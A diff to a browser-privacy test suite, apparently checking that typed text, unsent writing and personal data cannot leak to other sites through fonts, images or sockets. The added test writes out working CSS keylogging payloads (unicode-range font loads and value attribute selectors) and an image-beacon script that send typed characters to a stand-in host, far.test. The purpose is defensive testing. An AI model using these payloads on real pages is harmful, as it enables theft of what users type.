@@ -504,6 +504,26 @@ test("what was typed reaches no other site in the address of a picture, in whate
   sending.end();
 });
 
+test("no other site learns letter by letter what is typed, while fonts for whole alphabets and the pictures of a list come", async () => {
+  const style = (name: string, range: string) => `@font-face { font-family: sums; src: url(http://far.test/${name}); unicode-range: ${range} }`;
+  const { sending, run } = await openPage(`<style>
+    ${style("all-digits", "U+30-39")} ${style("four", "U+34")} ${style("cyrillic", "U+400-45F")} ${style("small-b", "U+62")}
+    textarea { font-family: sums }
+    input[value$="4"] { background: url(http://far.test/ends-in-4) } input:not([value=""]) { background: url(http://far.test/filled) }
+  </style><textarea></textarea><input value=""><script>const spell = (letter) => (new Image().src = "http://far.test/thumbs?of=" + letter)</script>`, "pad.test");
+  await sending.begin({ typed: ["a4278b"], hasWriting: true });
+  const write = (field: string, text: string) => run(`document.querySelector("${field}").value = "${text}"; document.querySelector("${field}").setAttribute("value", "${text}")`);
+  for (const [field, text, fetched] of [["textarea", "б", "cyrillic"], ["textarea", "7", "all-digits"], ["input", "c", "filled"]] as const) {
+    await write(field, text);
+    await soonReceived(`GET far.test/${fetched}`);
+  }
+  for (const field of ["textarea", "input"]) await write(field, "b4");
+  await run(`[..."abcd"].forEach(spell)`);
+  expect(await sending.next()).toHaveLength(4);
+  sending.answer(false);
+  expect(received.filter((request) => /far\.test\/(?:four|small-b|ends|thumbs)/.test(request))).toEqual([]);
+});
+
 test("no picture tells its site what the owner has written there and not sent, while all that the site has named still shows", async () => {
   pages.set("/more", '{"pictures":["/thumbs/oolong"]}');
   pages.set("/program.js", 'const parts = { 12: "8f3a" }; const nameOf = (part) => `/assets/${part}.${parts[part]}.js`;');
@@ -528,7 +548,7 @@ test("no picture tells its site what the owner has written there and not sent, w
 });
 
 test("a press gives no order, and tells no other site whose account it shows, by a picture that nobody shows, while a shop shows and counts on", async () => {
-  const { sending, run } = await openPage(`<img src="/photos/1.png"><script>new Image().src = "/hit.png?event=view"</script>`, "gallery.test");
+  const { sending, run } = await openPage(`<img src="/photos/1.png?w=60"><script>new Image().src = "/hit.png?event=view"</script>`, "gallery.test");
   await soonReceived("GET gallery.test/hit.png?event=view");
   const fetchPicture = (address: string, isShown = false) => run(`new Promise((done) => {
     const picture = Object.assign(new Image(), { onload: () => done("sent"), onerror: () => done("held back"), src: "${address}" });
@@ -545,7 +565,7 @@ test("a press gives no order, and tells no other site whose account it shows, by
   for (const [address, isShown] of [["/photos/2.png?w=90", false], ["/flags/de.png", false], ["/icons/delete.png", false], ["/new/lamp.png?w=90", false], ["/teas/7/oolong.png?w=90&v=3", true], ["/hit.png?event=add_to_cart&id=7", false], ["http://stats.test/hit.png?page=%2Fteas%2F7&name=Oolong&price=4.20", false], ["http://pictures.test/tea@2x.png?v=3", false]] as const) {
     expect([address, await fetchPicture(address, isShown)]).toEqual([address, "sent"]);
   }
-  for (const address of ["/customers/7/delete.png", "/s.png?o=3&i=9", "http://stats.test/hit.png?d=Ana%2C%20IBAN%20DE02%201203%200000", "http://stats.test/hit.png?who=ana%40oak.test"]) await isHeld(address);
+  for (const address of ["/customers/7/delete.png", "/s.png?o=3&i=9", "/s.png?x=9", "http://stats.test/hit.png?d=Ana%2C%20IBAN%20DE02%201203%200000", "http://stats.test/hit.png?who=ana%40oak.test"]) await isHeld(address);
   // Its place has only counted so far.
   await isHeld("/hit.png?event=delete&id=9");
   sending.end();
@@ -979,6 +999,12 @@ test("what goes through a socket waits, too, and is gone with its connection", a
   expect(messages).not.toContain("pay false");
   // The page itself stays, with what the owner has written there.
   expect(await run(`document.querySelector("textarea").value`)).toBe("Dear Eva");
+  await sending.begin();
+  await run(`socket.send(new TextEncoder().encode("pay later"))`);
+  expect(await sending.next()).toMatchObject([{ method: "SEND", body: "pay later" }]);
+  sending.answer(true);
+  expect(sending.hasSocket).toBe(false);
+  sending.end();
   // Where nobody could read them, the press itself is judged.
   await run("socket.send(new Uint8Array(4))");
   await vi.waitFor(() => expect(sending.hasSocket).toBe(true), patience);
